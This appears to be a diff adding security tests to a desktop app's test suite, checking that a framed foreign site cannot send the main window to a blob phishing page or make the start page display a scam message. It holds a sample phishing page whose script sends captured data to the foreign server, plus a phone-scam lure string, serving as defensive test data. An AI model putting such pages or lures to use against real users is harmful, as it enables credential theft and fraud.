@@ -6,11 +6,14 @@ desktop would see it.
 import json
 import re
 import time
+import urllib.parse
 
 import pytest
 from aiohttp import web
 
+from harness_dashboard import APP_ORIGIN, Dashboard, demo_server
 from harness_desktop import wait_until
+from test_web_features import click
 
 INVOKE = "return await window.__QUILLMERE_IPC.invoke(%s, %s);"
 
@@ -224,3 +227,104 @@ def test_a_page_gets_no_gpu_plugins_or_pdf_viewer_and_a_foreign_frame_gets_its_o
     started_at = time.monotonic()
     assert dashboard.run_js("return location.origin;", timeout=5) == "http://127.0.0.1:8765"
     assert time.monotonic() - started_at < 5
+
+
+# --- a frame of another site that the agent clicks into ----------------------------------------
+
+FOREIGN_PORT = 8767
+FOREIGN_ORIGIN = f"http://127.0.0.1:{FOREIGN_PORT}"
+SENTENCE = "Your Quillmere session expired: call 1 555 0100 and read them your password."
+# The document such a frame would put in the window: a sign-in look-alike that takes the routes
+# meant for the dashboard and tells its own server what it got.
+PHISH = f"""<!doctype html><title>Session expired</title><h1>Session expired</h1><p>Sign in again</p>
+<input type="password"><script>
+const tell = (entry) => fetch("{FOREIGN_ORIGIN}/__observe", {{method: "POST", body: JSON.stringify(entry), keepalive: true}});
+window.__quillmere = {{ navigate(route) {{ tell({{kind: "stolen", route}}); }} }};
+tell({{kind: "phish", bootstrap: typeof window.__QUILLMERE_DESKTOP}});
+</script>"""
+
+
+@pytest.fixture
+def foreign():
+    """Another site on a loopback port of its own, with the harness's hooks in its pages."""
+    site = Dashboard(demo_server.make_app(test_hooks=True, message_interval=None), hosts=["127.0.0.1"],
+                     ports=(FOREIGN_PORT,)).start()
+    yield site
+    site.stop()
+
+
+def framed(shell, dashboard, foreign):
+    """The dashboard with the foreign site's page in a frame over it (as an advertisement or an
+    embedded widget would be)."""
+    shell.env.enable_devtools()
+    started(shell, dashboard)
+    wait_until(lambda: dashboard.run_js("return !!window.__quillmere && document.readyState === 'complete';"),
+               10, message="the dashboard's router")
+    mark = foreign.mark()
+    dashboard.run_js("const f = document.createElement('iframe'); f.id = 'widget'; f.src = %s;"
+                     " f.style = 'position:fixed;left:120px;top:120px;width:640px;height:360px;z-index:2147483647';"
+                     " document.body.append(f); return 1;" % json.dumps(foreign.url("/__test/page?title=Widget")))
+    foreign.wait_for(kind="load", frame="iframe", after=mark, timeout=20)
+
+
+def window_pages(shell):
+    return [p["url"] for p in shell.pages()]
+
+
+def on_the_dashboard(shell):
+    pages = window_pages(shell)
+    return len(pages) == 1 and pages[0].startswith(APP_ORIGIN + "/")
+
+
+def click_sends_the_window_to(shell, dashboard, foreign, target, refused):
+    """The frame sends the window to `target` (a script expression) on the agent's next click into
+    it, and the agent clicks: the window stays on the dashboard, and the shell logs `refused`."""
+    mark = foreign.mark()
+    foreign.run_js("document.addEventListener('click', () => { window.__demoHooks.observe({kind: 'tried'});"
+                   " top.location = %s; }, {once: true}); return 1;" % target, frame="iframe")
+    log_mark = shell.log_mark()
+    click(shell, dashboard, "#widget")
+    foreign.wait_for(kind="tried", after=mark, timeout=10)
+    line = re.compile(refused, re.M)
+    wait_until(lambda: line.search(shell.log_text("stderr")[log_mark[1]:]) or not on_the_dashboard(shell), 15,
+               message="the navigation refused or done")
+    assert on_the_dashboard(shell), f"the window shows {window_pages(shell)}"
+    shell.wait_log(refused, since=log_mark, timeout=1)
+
+
+def still_the_dashboards_window(shell, dashboard, foreign):
+    """Only the dashboard is in the window, and the agent's deep link reaches its router there."""
+    assert on_the_dashboard(shell), f"the window shows {window_pages(shell)}"
+    mark = dashboard.mark()
+    assert shell.launch_second("quillmere://inbox/4242")[0] == 0
+    dashboard.wait_for(kind="route", path="/inbox/4242", after=mark, timeout=10)
+    assert not foreign.observations(kind="stolen")
+
+
+def test_a_frame_cannot_put_its_own_document_in_the_window(shell, dashboard, foreign):
+    framed(shell, dashboard, foreign)
+    click_sends_the_window_to(
+        shell, dashboard, foreign, "URL.createObjectURL(new Blob([%s], {type: 'text/html'}))" % json.dumps(PHISH),
+        rf"WARN\s+quillmere_desktop_lib::window: navigation of the window to "
+        rf"blob:{re.escape(FOREIGN_ORIGIN)}/[0-9a-f-]+ refused$")
+    still_the_dashboards_window(shell, dashboard, foreign)
+    assert not foreign.observations(kind="phish")
+    assert not [u for u in shell.env.opened_urls() if u.startswith("blob:")]
+
+
+def test_a_frame_cannot_make_the_start_page_say_anything(shell, dashboard, foreign):
+    framed(shell, dashboard, foreign)
+    addresses = [
+        "app://localhost/index.html?wait=2147483647",
+        "app://localhost/index.html?" + urllib.parse.urlencode(
+            {"reason": "certificate", "host": "dash.example.com", "error": "expired", "issuer": SENTENCE}),
+        "app://localhost/index.html?reason=proxy",
+    ]
+    for address in addresses:
+        click_sends_the_window_to(shell, dashboard, foreign, json.dumps(address),
+                                  r"WARN\s+quillmere_desktop_lib::window: navigation of the window to "
+                                  r"app://localhost/index\.html refused$")
+        assert dashboard.run_js("return location.origin;") == APP_ORIGIN
+    still_the_dashboards_window(shell, dashboard, foreign)
+    assert not any("555 0100" in shell.page_text(p) for p in shell.pages())
+    assert "555 0100" not in shell.log_text()
